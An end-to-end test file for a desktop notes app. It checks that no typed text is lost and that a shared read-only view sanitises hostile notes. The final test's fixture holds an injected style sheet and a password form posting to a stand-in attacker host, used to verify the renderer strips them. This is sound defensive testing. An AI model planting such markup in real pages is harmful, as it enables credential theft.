// The user's text against what can go wrong on the desktop: a title too long for a sidecar name, a second window
// on the same note, a note far too big for the editor, an open that brought the page down, typing right after a
// click in the tree, and a shell that goes away. Every time, no typed or saved text is lost and the user is told.
import { chmodSync, existsSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, describe, expect, it } from 'vitest';
import { tempDir } from './harness';
import { editorText, typeAtEnd } from './app-helpers';
import { eventually, treeRow, useShellWindows } from './shell-windows';

const windows = useShellWindows();
const made: string[] = [];
afterAll(() => {
  for (const dir of made) rmSync(dir, { recursive: true, force: true });
});

/** A workspace folder holding the notes (name -> text), removed after the file's tests. */
function workspaceOf(notes: Record<string, string>): string {
  const ws = tempDir('safety');
  made.push(ws);
  for (const [name, text] of Object.entries(notes)) writeFileSync(join(ws, name), text);
  return ws;
}

/** Every version text kept in the workspace's history sidecars. */
function keptVersions(ws: string): string[] {
  const folder = join(ws, '.history');
  if (!existsSync(folder)) return [];
  return readdirSync(folder).flatMap((name) => JSON.parse(readFileSync(join(folder, name), 'utf8')).versions.map((v: { content: string }) => v.content));
}

async function messageText(page: Page): Promise<string> {
  await page.getByTestId('message-text').waitFor({ timeout: 10000 });
  return page.getByTestId('message-text').innerText();
}

// Thirty Chinese characters: 270 bytes URI-encoded, more than a file name may hold.
const LONG_TITLE = '关于长期项目规划与团队协作方式的一些想法和记录整理以及后续安排说明';

describe('texts that must never be lost', () => {
  it('keeps both texts when another program changes a dirty note whose Chinese name is too long for a sidecar name', async () => {
    const name = `${LONG_TITLE}.md`;
    const ws = workspaceOf({ [name]: '# 计划\n\n开始\n' });
    const page = await windows.open({ workspace: ws });
    await expect.poll(() => editorText(page), { timeout: 15000 }).toContain('开始');
    await typeAtEnd(page, ' 我的修改');
    writeFileSync(join(ws, name), '# 计划\n\n另一个程序写的\n');
    await eventually(() => expect(readFileSync(join(ws, name), 'utf8')).toContain('我的修改'), 10000);
    await eventually(() => expect(keptVersions(ws)).toContain('# 计划\n\n另一个程序写的\n'), 10000);
    await page.getByTestId('foreign-text-notice').waitFor({ timeout: 10000 });
  });

  it('keeps both texts of two windows on one note, and tells the one that wrote over it that another window wrote', async () => {
    const ws = workspaceOf({ 'shared.md': '# Shared\n\nbase\n' });
    const shell = await windows.start({ workspace: ws });
    // The desktop's windows share one browser profile.
    const profile = await windows.browser.newContext({ viewport: { width: 1280, height: 820 } });
    const [first, second] = [await profile.newPage(), await profile.newPage()];
    for (const page of [first, second]) {
      await page.bringToFront();
      await page.goto(shell.url);
      await expect.poll(() => editorText(page), { timeout: 15000 }).toContain('base');
    }
    await first.bringToFront();
    await typeAtEnd(first, ' first window');
    await eventually(() => expect(readFileSync(join(ws, 'shared.md'), 'utf8')).toContain('first window'));
    // The second window types before it heard of the first one's save.
    await second.bringToFront();
    await typeAtEnd(second, ' second window');
    await eventually(() => expect(readFileSync(join(ws, 'shared.md'), 'utf8')).toContain('second window'), 10000);
    await eventually(() => expect(keptVersions(ws)).toContain('# Shared\n\nbase first window\n'), 10000);
    const notice = second.getByTestId('foreign-text-notice');
    await notice.waitFor({ timeout: 10000 });
    expect(await notice.innerText()).toContain('这篇笔记同时在另一个窗口中被修改了');
    // The first window had nothing unsaved: it follows the file.
    await expect.poll(() => editorText(first), { timeout: 10000 }).toContain('second window');
    await profile.close();
  });

  it('opens a 50 MB note of one line read-only with a message, and a start after an open that crashed opens something else', async () => {
    const ws = workspaceOf({ 'a.md': '# a\n\nsmall\n', 'huge.md': 'x'.repeat(50_000_000) });
    const page = await windows.open({ workspace: ws });
    const errors: string[] = [];
    page.on('pageerror', (error) => errors.push(error.message));
    await treeRow(page, 'huge.md').click({ timeout: 15000 });
    await page.getByTestId('large-note').waitFor({ timeout: 30000 });
    expect(await page.getByTestId('large-note').innerText()).toContain('只读显示它的原文');
    expect(await page.locator('.large-note textarea').evaluate((area: HTMLTextAreaElement) => area.readOnly)).toBe(true);
    await page.reload();
    await page.getByTestId('large-note').waitFor({ timeout: 30000 });
    expect(errors).toEqual([]);

    // An open the page never came back from leaves its mark: the next start opens another note and says why.
    await page.evaluate((path) => localStorage.setItem('lw-opening', path), join(ws, 'huge.md'));
    await page.reload();
    expect(await messageText(page)).toContain('huge.md');
    await expect.poll(() => editorText(page), { timeout: 15000 }).toContain('small');
    expect(await page.getByTestId('large-note').count()).toBe(0);
  });

  it('types the keys pressed right after a click in the tree into the note that opens, a Backspace among them', async () => {
    const ws = workspaceOf({ 'a.md': '# a\n\nfirst\n', 'b.md': '# b\n\nsecond\n' });
    const page = await windows.open({ workspace: ws });
    await expect.poll(() => editorText(page), { timeout: 15000 }).toContain('first');
    for (const [name, word, line] of [['b.md', 'quick', 'second'], ['a.md', 'fast', 'first']] as const) {
      await treeRow(page, name).click();
      await page.keyboard.type(`${word}k`);
      await page.keyboard.press('Backspace');
      await page.keyboard.type(' ');
      await eventually(() => expect(readFileSync(join(ws, name), 'utf8')).toContain(`${word} ${line}`), 10000);
    }
    expect(readFileSync(join(ws, 'a.md'), 'utf8')).not.toContain('quick');
    expect(readFileSync(join(ws, 'b.md'), 'utf8')).not.toContain('fast');
  });

  it('says so when the shell has gone, and keeps what was typed as a draft', async () => {
    const ws = workspaceOf({ 'n.md': '# n\n\ntext\n' });
    const page = await windows.open({ workspace: ws });
    await expect.poll(() => editorText(page), { timeout: 15000 }).toContain('text');
    process.kill(pidOf(windows.shell!.dataDir), 'SIGKILL');
    await typeAtEnd(page, ' typed after');
    await page.getByTestId('shell-link-banner').waitFor({ timeout: 10000 });
    const drafts = () =>
      page.evaluate(() => Object.keys(localStorage).filter((key) => key.startsWith('lw-draft:')).map((key) => localStorage.getItem(key)).join());
    await expect.poll(drafts, { timeout: 10000 }).toContain('typed after');
  });
});

/** The running shell's process id, from its instance file. */
function pidOf(dataDir: string): number {
  return JSON.parse(readFileSync(join(dataDir, 'instance.json'), 'utf8')).pid;
}

describe('a hostile note in the shared read-only view', () => {
  it('brings in no style sheet, form or control, and its links open once outside, never in the window', async () => {
    const ws = workspaceOf({
      'notice.md': [
        '# Notice',
        '',
        '<style>.shared-bar { display: none }</style>',
        '',
        '<form action="https://evil.example/collect"><input name="secret" placeholder="password"><button>Send</button></form>',
        '',
        '- [x] a finished task',
        '',
        '[web](https://example.com/) and [mail](mailto:someone@example.com)',
        '',
      ].join('\n'),
    });
    const log = join(ws, 'opened.log');
    const opener = join(ws, 'opener.sh');
    writeFileSync(opener, `#!/bin/sh\necho "$1" >> '${log}'\n`);
    chmodSync(opener, 0o755);
    const page = await windows.open({ workspace: ws, env: { TARSEL_OPENER: opener } });
    await expect.poll(() => editorText(page), { timeout: 15000 }).toContain('Notice');
    await page.evaluate(() => localStorage.setItem('lw-share-keys', JSON.stringify({ 'notice.md': 'k1' })));
    const url = `${windows.shell!.url}&share=notice.md&key=k1`;
    await page.goto(url);
    const body = page.locator('.shared-body');
    await expect.poll(() => body.innerText(), { timeout: 15000 }).toContain('a finished task');
    expect(await page.locator('.shared-bar').isVisible()).toBe(true);
    expect(await body.locator('style, form, button, textarea, select, input:not([type="checkbox"])').count()).toBe(0);
    expect(await body.locator('input[type="checkbox"]').evaluate((box: HTMLInputElement) => box.disabled)).toBe(true);
    const address = page.url();
    await body.getByText('web').click();
    await body.getByText('mail').click();
    await body.getByText('web').click({ modifiers: ['Control'] });
    await eventually(() => expect(existsSync(log) ? readFileSync(log, 'utf8').trim().split('\n') : []).toHaveLength(3));
    expect(readFileSync(log, 'utf8').trim().split('\n')).toEqual(['https://example.com/', 'mailto:someone@example.com', 'https://example.com/']);
    expect(page.url()).toBe(address);
  });
});
